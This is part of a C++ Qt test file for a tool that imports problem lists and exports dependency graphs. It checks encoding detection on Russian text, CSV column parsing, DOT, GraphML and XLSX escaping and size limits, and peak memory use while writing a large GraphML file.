            << "Первая\r\n\r\n" + QByteArray("Ж").repeated(40000) << tooLong.arg(3).arg(QStringLiteral("40\u00A0000"));
        QTest::newRow("one line of 10 MB") << QByteArray(10 * 1024 * 1024, 'x') << tooLong.arg(1).arg(QStringLiteral("10\u00A0485\u00A0760"));
        QTest::newRow("UTF-8 with one Latin-1 byte")
            << QByteArray("Нехватка кадров\nКафе caf\xE9\nСроки\n") << QStringLiteral("Строка 2: %1.").arg(StrayByte("E9"));
        QTest::newRow("one line of UTF-8 with one Latin-1 byte")
            << QByteArray("Нехватка caf\xE9 кадров") << QStringLiteral("Строка 1: %1.").arg(StrayByte("E9"));
        QTest::newRow("UTF-8 lines, then Windows-1251 ones")
            << "Нехватка кадров\r\n\r\n" + Windows1251(list) << QStringLiteral("Строка 3: %1.").arg(StrayByte("CD"));
        // One line of real UTF-8 is enough for the whole file to be held to UTF-8, so the blame
        // falls on the first Windows-1251 line, although it comes earlier. CD is the letter "Н".
        QTest::newRow("Windows-1251 lines, then a UTF-8 one")
            << Windows1251(list) + "Текучесть\r\n" << QStringLiteral("Строка 1: %1.").arg(StrayByte("CD"));
        // The mark settles the encoding, so the bytes after it are held to UTF-8 and not tried as
        // Windows-1251.
        QTest::newRow("a UTF-8 byte order mark before Windows-1251")
            << "\xEF\xBB\xBF" + Windows1251(list) << QStringLiteral("Строка 1: %1.").arg(StrayByte("CD"));
        QTest::newRow("a control character before the stray byte")
            << QByteArray("Пер\x02вая\r\ncaf\xE9") << QStringLiteral("Строка 1: это не текстовый файл, в нём стоит управляющий символ с кодом 2.");
        QTest::newRow("UTF-16, half a character")
            << Utf16LeWithUnit(QStringLiteral("Первая\r\nВто"), 0xD83D, QStringLiteral("рая"))
            << QStringLiteral("Строка 2: %1.").arg(HalfCharacter("D83D"));
        QTest::newRow("UTF-16, the other half alone")
            << Utf16LeWithUnit(QStringLiteral("Первая\r\n\r\nВто"), 0xDE00, QString())
            << QStringLiteral("Строка 3: %1.").arg(HalfCharacter("DE00"));
        QTest::newRow("UTF-16, a last byte too many")
            << Utf16(list, QStringConverter::Utf16BE, true) + '\x04' << QStringLiteral("Строка 3: %1.").arg(kOddByte);
        QTest::newRow("UTF-16 without a byte order mark") << Utf16(list, QStringConverter::Utf16LE, false) << kUtf16WithoutMark;
        QTest::newRow("UTF-16 big end first without a byte order mark")
            << Utf16(list, QStringConverter::Utf16BE, false) << kUtf16WithoutMark;
    }

    void problemList_badFile_oneMessage()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, message);
        const CProblemListResult read = ReadProblemList(bytes);
        QVERIFY(!read.problems);
        QCOMPARE(read.error, message);
    }

    void csvColumn_listOnlyWhenNoRowHasASecondCell_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        // No value means that the bytes are not a single column at all. That differs from a column
        // that is refused, which has a value holding an error, as the test after this one shows.
        QTest::addColumn<std::optional<Texts>>("problems");
        QTest::newRow("quoted cells keep their separators and quotes")
            << QByteArray("\xEF\xBB\xBF\"Сроки, бюджет\"\r\n\"Первое; второе\"\r\n\"Он сказал \"\"нет\"\"\"\r\n")
            << std::optional<Texts>(Texts{"Сроки, бюджет", "Первое; второе", "Он сказал \"нет\""});
        QTest::newRow("blank cells left out, a line break kept")
            << QByteArray("Кадры\r\n \r\n\r\n\"Строка\nс переносом\"\r\n")
            << std::optional<Texts>(Texts{"Кадры", "Строка\nс переносом"});
        QTest::newRow("a comma outside quotes") << QByteArray("Кадры\r\nСроки, бюджет\r\n") << std::optional<Texts>();
        QTest::newRow("a tab outside quotes") << QByteArray("Кадры\tСроки\r\n") << std::optional<Texts>();
        QTest::newRow("a table") << QByteArray(";А;Б\r\nА;0;1\r\nБ;0;0\r\n") << std::optional<Texts>();
        // Damage such as an open quote or a control character gives no column either, and no
        // message of its own.
        QTest::newRow("a quote left open") << QByteArray("Кадры\r\n\"Сроки\r\n") << std::optional<Texts>();
        QTest::newRow("a control character") << QByteArray("Кад\x02ры\r\n") << std::optional<Texts>();
        QTest::newRow("blank") << QByteArray(" \r\n\r\n") << std::optional<Texts>();
    }

    void csvColumn_listOnlyWhenNoRowHasASecondCell()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(std::optional<Texts>, problems);
        const std::optional<CProblemListResult> column = ReadCsvColumn(bytes);
        QCOMPARE(column.has_value(), problems.has_value());
        // Rows that expect no column end here with nothing to dereference. In the others
        // `problems` is an optional on both sides, so a refused column fails the comparison too.
        if (column)
            QCOMPARE(column->problems, problems);
    }

    void csvColumn_cellTooLongForAProblem_refused()
    {
        // The bytes are a proper column, so there is a result, but one with an error. The cell has
        // 5 + 2 + 40000 = 40007 characters with its line break counted as two, and the line named
        // is the one it begins on.
        const std::optional<CProblemListResult> column =
            ReadCsvColumn("Кадры\r\n\"Сроки\r\n" + QByteArray(40000, 'x') + "\"\r\n");
        QVERIFY(column && !column->problems);
        QCOMPARE(column->error,
                 QStringLiteral("Строка 2: в ней 40\u00A0007 знаков, а проблема может быть не длиннее 32\u00A0767 знаков."));
    }

    void dot_labelsEscapedRootsRedPositionsPinned()
    {
        // Problem 1 influences the others and nothing influences it, so it is the root, drawn in
        // red with its arrows.
        CDependencyTable table{{"Он сказал \"нет\"", "C:\\путь\\", "Две\nстроки &amp; &"}, CPicks(3)};
        table.picks.Set(2, 1, Pick::ColumnOnRow);
        table.picks.Set(3, 1, Pick::ColumnOnRow);
        // The y of a position changes sign, 20 to -20, because it grows upwards in Graphviz, and
        // "!" pins the node there. A backslash is doubled, or the last one in the second label
        // would swallow the closing quote. An ampersand is escaped because Graphviz reads entities
        // in labels: the text "&amp;" has to go out as "&amp;amp;" to be shown as typed.
        QCOMPARE(WriteDot(table, {{10, 20}, {30, 40}, {50, 60}}),
                 QByteArray("digraph {\r\n"
                            "  node [shape=ellipse];\r\n"
                            "  1 [label=\"Он сказал \\\"нет\\\"\", color=\"#FF0000\", fontcolor=\"#FF0000\", pos=\"10,-20!\"];\r\n"
                            "  2 [label=\"C:\\\\путь\\\\\", pos=\"30,-40!\"];\r\n"
                            "  3 [label=\"Две\\nстроки &amp;amp; &amp;\", pos=\"50,-60!\"];\r\n"
                            "  1 -> 2 [color=\"#FF0000\"];\r\n"
                            "  1 -> 3 [color=\"#FF0000\"];\r\n"
                            "}\r\n"));
        // Without positions the nodes carry no pos, which leaves the layout to Graphviz.
        QVERIFY(!WriteDot(table, {}).contains("pos="));
    }

    void graphMl_textsMadeXml()
    {
        // U+0001 and U+FFFF may not stand in XML 1.0 even when escaped, so each is replaced by
        // U+FFFD, the bytes EF BF BD.
        const CDependencyTable table{{"a<b & \"c\" 'd'\x01\xEF\xBF\xBF\ne"}, CPicks(1)};
        QVERIFY(WriteGraphMl(table, {}).contains(
            "<data key=\"label\">a&lt;b &amp; &quot;c&quot; &apos;d&apos;\xEF\xBF\xBD\xEF\xBF\xBD\r\ne</data>"));
    }

    void graphFiles_sameBytesEachTime()
    {
        const CDependencyTable table = RandomTable(15, 5);
        std::vector<CPoint> positions;
        for (int k = 0; k < 15; ++k)
            positions.push_back({100 + 37 * k, 500 - 23 * k});
        QCOMPARE(WriteGraphMl(table, positions), WriteGraphMl(table, positions));
        QCOMPARE(WriteDot(table, positions), WriteDot(table, positions));
        const std::optional<QByteArray> workbook = WriteXlsxTable(table);
        // The four bytes are the signature of a ZIP entry, which shows that the equal results are
        // workbooks and not two empty values.
        QVERIFY(workbook && workbook->startsWith("PK\x03\x04"));
        QCOMPARE(WriteXlsxTable(table), workbook);
        // The key for x is left out when there are no positions to describe.
        QVERIFY(!WriteGraphMl(table, {}).contains("key=\"x\""));
    }

    // A dense field gives a GraphML file of gigabytes: it is written into the
    // bytes that go to the disk, not into a copy of them first. Measured in a
    // child process, whose peak resident memory is set back to start with.
    void graphMl_largeGraphHeldOnce()
    {
        CDependencyTable table{{}, CPicks(600)};
        // Sets a pick for each pair, 600 * 599 / 2 = 179700 of them, which is what brings the file
        // above 40 million bytes.
        for (int row = 2; row <= 600; ++row) {
            for (int column = 1; column < row; ++column)
                table.picks.Set(row, column, Pick::RowOnColumn);
        }
        // The child has only its exit code to report with. It must leave by _Exit: a QVERIFY would
        // return into the child's copy of the test runner, and a normal exit would run the
        // parent's exit handlers and flush its buffers a second time.
        const pid_t child = fork();
        QVERIFY(child >= 0);
        if (child == 0) {
            // Writing "5" to clear_refs sets the peak, VmHWM, back to the present resident size.
            // Without it a higher peak from earlier tests would be carried over and hide or
            // distort the growth.
            const int refs = open("/proc/self/clear_refs", O_WRONLY);
            // Code 2 stands for a measurement that could not be made, code 1 for one that failed.
            if (refs < 0 || write(refs, "5", 1) != 1)
                std::_Exit(2);
            close(refs);
            const qint64 before = StatusKilobytes("VmRSS:");
            const QByteArray bytes = WriteGraphMl(table, {});
            const qint64 grown = (StatusKilobytes("VmHWM:") - before) * 1024;
            // The growth may be at most a quarter above the size of the result: 50 MB for a file
            // of 40 MB, where a second full copy would need about 80 MB. The lower bound on the
            // size makes sure there is enough to measure.
            std::_Exit(bytes.size() > 40'000'000 && grown < bytes.size() * 5 / 4 ? 0 : 1);
        }
        int status = 0;
        QCOMPARE(waitpid(child, &status, 0), child);
        // False if a signal ended the child, for example when memory ran out; the exit code means
        // something only after this check.
        QVERIFY(WIFEXITED(status));
        QCOMPARE(WEXITSTATUS(status), 0);
    }

    void xlsx_textLongerThanACell_refused()
    {
        // The second text has exactly 32767 characters and fits. The third has 32768 and doesn't,
        // so the number reported, counted from 1, is 3.
        CDependencyTable table{{"Первая", std::string(32767, 'x'), "Ж" + std::string(32767, 'x')}, CPicks(3)};
        QCOMPARE(ProblemTooLongForXlsx(table), std::optional<int>(3));
        QVERIFY(!WriteXlsxTable(table));
        table.problems.pop_back();
        QCOMPARE(ProblemTooLongForXlsx(table), std::nullopt);
        QVERIFY(WriteXlsxTable(table));
        // The escape of a text that looks like a character's code counts too.
        table.problems.back() = std::string(32760, 'x') + "_x0041_";
        // The text itself is 32760 + 7 = 32767 characters and would just fit. A workbook reads
        // _x0041_ as the code of a character, so the underscore has to be escaped as _x005F_,
        // which adds six and goes over the limit.
        QCOMPARE(ProblemTooLongForXlsx(table), std::optional<int>(2));
    }
};

// Makes a main() with a QCoreApplication, so no display is needed. The .moc include after it is
// required because the class with Q_OBJECT is defined in a source file and not in a header.
QTEST_GUILESS_MAIN(TestExchange)
#include "tst_exchange.moc"
